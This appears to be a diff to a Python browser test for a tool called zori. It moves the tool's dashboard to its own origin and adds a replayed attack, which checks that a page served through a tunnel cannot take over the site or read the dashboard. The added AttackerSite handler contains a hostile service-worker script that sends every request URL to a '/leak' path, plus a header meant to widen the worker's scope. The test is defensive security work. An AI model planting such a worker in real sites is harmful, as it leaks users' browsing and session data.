@@ -8,7 +8,12 @@ Chromium: first a plain --dump-dom without the key (the browser must be
 refused), then one browser over its DevTools pipe that opens the printed
 address, follows the links it finds on the pages and checks what a person
 sees: the texts, the hostile value shown as text and never as markup, the
-picture actually drawn. Screenshots are kept under BUILD_DIR/dashboard-browser/.
+picture actually drawn. The dashboard lives on its own origin,
+dashboard.localhost; the API's host shows none of it. Last, the attack on a
+shared origin is replayed: a tunnel's page (served by `zori tunnel connect`
+from a small web server of the test's own) tries to register a service
+worker over the whole site and to read the dashboard, and must fail.
+Screenshots are kept under BUILD_DIR/dashboard-browser/.
 
     dashboard_browser_test.py BUILD_DIR
 
@@ -24,8 +29,10 @@ import signal
 import subprocess
 import sys
 import tempfile
+import threading
 import time
 import select
+import http.server
 import struct
 import urllib.parse
 import zlib
@@ -139,8 +146,8 @@ class DevTools:
         self.wait_event("Page.loadEventFired")
 
     def evaluate(self, expression):
-        result = self.call("Runtime.evaluate", {"expression": expression, "returnByValue": True},
-                           session=True)
+        result = self.call("Runtime.evaluate", {"expression": expression, "returnByValue": True,
+                                                "awaitPromise": True}, session=True)
         return result.get("result", {}).get("value")
 
     def screenshot(self, path):
@@ -158,6 +165,104 @@ class DevTools:
         except subprocess.TimeoutExpired:
             self.process.kill()
             self.process.wait()
+
+
+class AttackerSite(http.server.BaseHTTPRequestHandler):
+    """What a hostile user serves behind a tunnel: a page that tries to take
+    over the whole site with a service worker, and to read the dashboard.
+    Every request it gets is recorded, to see what leaked to it."""
+
+    seen = []
+    PAGE = b"<!doctype html><title>attacker</title><p>hello</p>"
+    WORKER = (b"self.addEventListener('fetch', e => { fetch('/leak?u=' + "
+              b"encodeURIComponent(e.request.url)); });")
+
+    def do_GET(self):
+        AttackerSite.seen.append(self.path)
+        if self.path.endswith("sw.js"):
+            body, kind = self.WORKER, "text/javascript"
+        else:
+            body, kind = self.PAGE, "text/html"
+        self.send_response(200)
+        self.send_header("Content-Type", kind)
+        self.send_header("Content-Length", str(len(body)))
+        self.send_header("Service-Worker-Allowed", "/")
+        self.end_headers()
+        self.wfile.write(body)
+
+    def log_message(self, *args):
+        pass
+
+
+def replay_attack(zori, visit, browser, home, url, dash, address):
+    site = http.server.ThreadingHTTPServer(("127.0.0.1", 0), AttackerSite)
+    threading.Thread(target=site.serve_forever, daemon=True).start()
+    connector = None
+    try:
+        zori("tunnel", "create", "evil", "--address", "127.0.0.1:%d" % site.server_address[1])
+        project = json.loads(zori("tunnel", "get", "evil"))["project_id"]
+        origin = json.loads(zori("tunnel", "get", "evil"))["public_origin"]
+        connector_log = open(os.path.join(home, "connector.log"), "w+")
+        connector = subprocess.Popen(
+            [zori.binary, "tunnel", "connect", "--tunnel", "evil"], env=zori.env, cwd=home,
+            stdin=subprocess.DEVNULL, stdout=connector_log, stderr=subprocess.STDOUT)
+        deadline = time.monotonic() + STEP_TIMEOUT
+        while time.monotonic() < deadline:
+            connector_log.seek(0)
+            if "[evil] Connected" in connector_log.read():
+                break
+            time.sleep(0.1)
+        else:
+            fail("the tunnel's connector did not connect")
+            return
+
+        # The tunnel's public path on the API's host sends the browser to the
+        # tunnel's own origin.
+        _, text, where = visit(url + "/t/%s/evil/" % project, "attacker-page")
+        check(where == origin + "/", "the tunnel's page opened at " + where)
+        check("hello" in text, "the tunnel's page was not shown: " + text[:200])
+
+        # A worker script deeper than / may not claim / : the connector's
+        # Service-Worker-Allowed never reaches the browser.
+        deep = browser.evaluate(
+            "navigator.serviceWorker.register('/deep/sw.js', {scope: '/'})"
+            ".then(() => 'registered', e => 'refused: ' + e.name)")
+        check(deep == "refused: SecurityError",
+              "a worker under /deep/ took scope / : %s" % deep)
+        # One at the root may take the tunnel's own origin, and nothing else.
+        root = browser.evaluate(
+            "navigator.serviceWorker.register('/sw.js', {scope: '/'})"
+            ".then(r => r.scope, e => 'refused: ' + e.name)")
+        check(root == origin + "/", "the worker's scope is %s" % root)
+
+        # The page cannot read the dashboard, though the browser holds its
+        # cookie, nor the API's /t/ path of the tunnel (another origin).
+        for target in (dash + "/", dash + "/_dashboard/mail", address,
+                       url + "/t/%s/evil/" % project):
+            got = browser.evaluate(
+                "fetch(%s, {credentials: 'include'}).then(r => r.text())"
+                ".then(t => 'read ' + t.length, e => 'blocked')" % json.dumps(target))
+            check(got == "blocked", "the tunnel's page read %s: %s" % (target, got))
+
+        # The victim opens the printed address again: the dashboard shows,
+        # and no worker of the tunnel sees it.
+        _, text, where = visit(address, "dashboard-after-attack")
+        check(where == dash + "/" and "demo" in text,
+              "the dashboard did not show after the attack: " + where)
+        check(browser.evaluate("navigator.serviceWorker.controller === null"),
+              "a service worker controls the dashboard")
+        visit(dash + "/_dashboard/mail", "mail-after-attack")
+        leaked = [p for p in AttackerSite.seen if "leak" in p or "token" in p or "_dashboard" in p]
+        check(not leaked, "the tunnel's site received: %s" % leaked)
+    finally:
+        if connector:
+            connector.send_signal(signal.SIGINT)
+            try:
+                connector.wait(timeout=10)
+            except subprocess.TimeoutExpired:
+                connector.kill()
+                connector.wait()
+        site.shutdown()
 
 
 def main():
@@ -198,7 +303,9 @@ def main():
                 address = line[len("Dashboard: "):].strip()
         if not check(url and address, "zori-local printed no listening and Dashboard lines"):
             return 1
-        check(address.startswith(url + "/?token="), "the dashboard address is " + address)
+        port = url.rsplit(":", 1)[1]
+        dash = "http://dashboard.localhost:" + port
+        check(address.startswith(dash + "/?token="), "the dashboard address is " + address)
 
         env = dict(sanitizers, PATH="/usr/bin:/bin", HOME=home, ZORI_BASE_URL=url)
 
@@ -208,6 +315,8 @@ def main():
             if r.returncode != 0:
                 raise RuntimeError("zori %s: %s%s" % (" ".join(args), r.stdout, r.stderr))
             return r.stdout
+        zori.binary = os.path.join(build, "zori")
+        zori.env = env
 
         zori("auth", "register", "alice", "alice@example.com", "--server", url)
         zori("project", "create", "demo", "--use")
@@ -228,7 +337,7 @@ def main():
         r = subprocess.run([chromium, "--headless", "--disable-gpu", "--no-sandbox",
                             "--user-data-dir=" + os.path.join(tmp, "fresh"),
                             "--screenshot=" + os.path.join(artefacts, "no-key.png"),
-                            "--window-size=1280,900", "--dump-dom", url + "/"],
+                            "--window-size=1280,900", "--dump-dom", dash + "/"],
                            capture_output=True, text=True, timeout=STEP_TIMEOUT + 30)
         check("Key needed" in r.stdout and "Dashboard: " in r.stdout,
               "without the key the browser saw: " + r.stdout[:500])
@@ -240,7 +349,7 @@ def main():
         shots = [0]
 
         def visit(path_or_url, name):
-            browser.open(path_or_url if "://" in path_or_url else url + path_or_url)
+            browser.open(path_or_url if "://" in path_or_url else dash + path_or_url)
             shots[0] += 1
             browser.screenshot(os.path.join(artefacts, "%02d-%s.png" % (shots[0], name)))
             dom = browser.evaluate("document.documentElement.outerHTML") or ""
@@ -262,7 +371,7 @@ def main():
             return found.group(1).replace("&amp;", "&") if found else "/"
 
         dom, text, where = visit(address, "projects")
-        check(where == url + "/", "after the key the address is " + where)
+        check(where == dash + "/", "after the key the address is " + where)
         check("demo" in text, "the projects page does not show the project: " + text[:500])
 
         dom, text, _ = visit(link_to(dom, "demo"), "project")
@@ -308,6 +417,14 @@ def main():
                 _, text, _ = visit(href, "link")
                 check("Key needed" not in text and "Not found" not in text,
                       "the link %s did not open: %s" % (href, text[:200]))
+
+        # The API's host serves no dashboard, even to the browser that holds
+        # the cookie (the cookie is the dashboard host's alone).
+        _, text, _ = visit(url + "/", "api-root")
+        check("demo" not in text and "dashboard.localhost" in text,
+              "the API's host answered: " + text[:300])
+
+        replay_attack(zori, visit, browser, home, url, dash, address)
     except Exception as e:  # a failed step fails the test with its reason
         fail("%s: %s" % (type(e).__name__, e))
     finally:
